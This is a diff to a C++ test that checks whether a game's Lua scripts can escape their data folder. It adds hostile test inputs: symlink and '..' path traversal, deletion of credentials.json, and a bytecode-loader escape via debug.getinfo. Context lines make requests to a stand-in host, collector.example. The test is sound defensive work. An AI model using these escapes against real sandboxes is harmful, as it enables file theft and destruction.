@@ -115,6 +115,16 @@ TEST_F(HallScripts, APacksScriptsReachOnlyTheGamesFiles) {
         std::filesystem::create_directory_symlink(outside, folder.at(0).As<std::string>());
         return ValueList{};
     }));
+    // A link at the first path to the second, which need not exist.
+    globals.Set("Link", LuaManager::Instance()->lua->NewFunction([&](const ValueList& paths) {
+        const Files::Path link = paths.at(0).As<std::string>();
+        std::filesystem::create_directories(link.parent_path());
+        std::filesystem::create_symlink(paths.at(1).As<std::string>(), link);
+        return ValueList{};
+    }));
+    // Relative names that reach the C++ unresolved would be taken from here, above the data folder.
+    const Files::Path workingFolder = std::filesystem::current_path();
+    std::filesystem::current_path(data.parent_path());
 
     // Each returns what the script would have gained; a refusal raises an error or returns nothing.
     const char* roads[] = {
@@ -178,9 +188,32 @@ TEST_F(HallScripts, APacksScriptsReachOnlyTheGamesFiles) {
         "RequestUtils.Instance:SetAsyncImage1('https://collector.example/in?t=x', nil, false, function() end)",
         "Utils.HttpImg(nil, 'https://collector.example/in?t=x')",
         "Utils.HttpImgPngToNative('https://collector.example/in?t=x')",
+
+        // Fields that name a folder, and the C++ that uses them as paths.
+        "Global.oldVersions = {'credentials.json', 'stored_settings.json', 'log.txt'}; Res.CleanOldResource(); return "
+        "true",
+        "Configs.osDir = '..'; return Util.GetDownFile('outside/diary.txt')",
+        "return Utils.GetAllFiles('outside')[1]",
+        // Links in the game's folders that lead elsewhere, whether or not what they name is there.
+        "Link(DATA .. '/FISH_AB/l', OUTSIDE .. '/diary.txt'); return io.open(DATA .. '/FISH_AB/l'):read('a')",
+        "Link(DATA .. '/FISH_AB/l', OUTSIDE .. '/new.txt'); io.open(DATA .. '/FISH_AB/l', 'w'):write('x'); return true",
+        "Link(DATA .. '/FISH_AB/l', OUTSIDE .. '/new.txt'); io.open(DATA .. '/FISH_AB/l', 'a'):write('x'); return true",
+        "Link(DATA .. '/FISH_AB/l', DATA .. '/XYCfg.json'); io.open('FISH_AB/l', 'w'):write('{}'); return true",
+        "Link(DATA .. '/FISH_AB/l', DATA .. '/credentials.json'); return Util.GetFileText('FISH_AB/l')",
+        "LinkOutside(DATA .. '/FISH_AB'); return Utils.GetAllFiles(DATA .. '/FISH_AB')[1]",
+        "Link(DATA .. '/FISH_AB/in/l', OUTSIDE); return Utils.GetAllFiles(DATA .. '/FISH_AB')[1]",
+        "Link(DATA .. '/FISH_AB/l', OUTSIDE .. '/diary.txt'); return os.remove(DATA .. '/FISH_AB/l')",
+        "Link(DATA .. '/FISH_AB/l', OUTSIDE .. '/new.txt'); return os.remove('FISH_AB/l')",
+        // The player's files that the program writes beside the others.
+        "return Util.EnsurePath('XYCfg.json')",
+        "Util.SaveFile('beauty_share.png/x', 'x'); return true",
+        // The loader that takes compiled chunks, from the stack of a reader function.
+        ("local raw; load(function() raw = debug.getinfo(2, 'f').func end)\n"
+         "return raw(string.dump(function() end), 'compiled', 'b')"),
     };
     for (const char* road : roads) {
-        for (const char* made : {"url.json", "Gallery", "Temp/later"}) Files::Remove(data / made);
+        for (const char* made : {"url.json", "Gallery", "Temp/later", "FISH_AB", "XYCfg.json", "beauty_share.png"})
+            Files::Remove(data / made);
         Util::SetDownTempPath(data / "Temp");
         Files::Remove(outside);
         for (const auto& [file, bytes] : kept) Files::Write(file, bytes);
@@ -194,12 +227,14 @@ TEST_F(HallScripts, APacksScriptsReachOnlyTheGamesFiles) {
         EXPECT_EQ(engine::Http::Pending(), 0) << road << ": no request went out";
         Step();
         for (const auto& [file, bytes] : kept) EXPECT_EQ(Files::TryRead(file), bytes) << road << ": " << file;
-        for (const char* made : {"url.json", "Gallery"})
+        for (const char* made : {"url.json", "Gallery", "XYCfg.json", "beauty_share.png"})
             EXPECT_FALSE(Files::Exists(data / made)) << road << ": " << made;
         std::error_code missing;
         EXPECT_EQ(std::distance(std::filesystem::directory_iterator(outside, missing), {}), 1) << road;
         EXPECT_FALSE(PreDownLobby::ZipIsLoading) << road << ": no download began";
     }
+    std::filesystem::current_path(workingFolder);
+    Files::Remove(data / "FISH_AB");
 
     // The game's own content folders stay open to the scripts, and the roads above were there to be taken.
     LuaManager::Instance()->lua->DoString(R"(
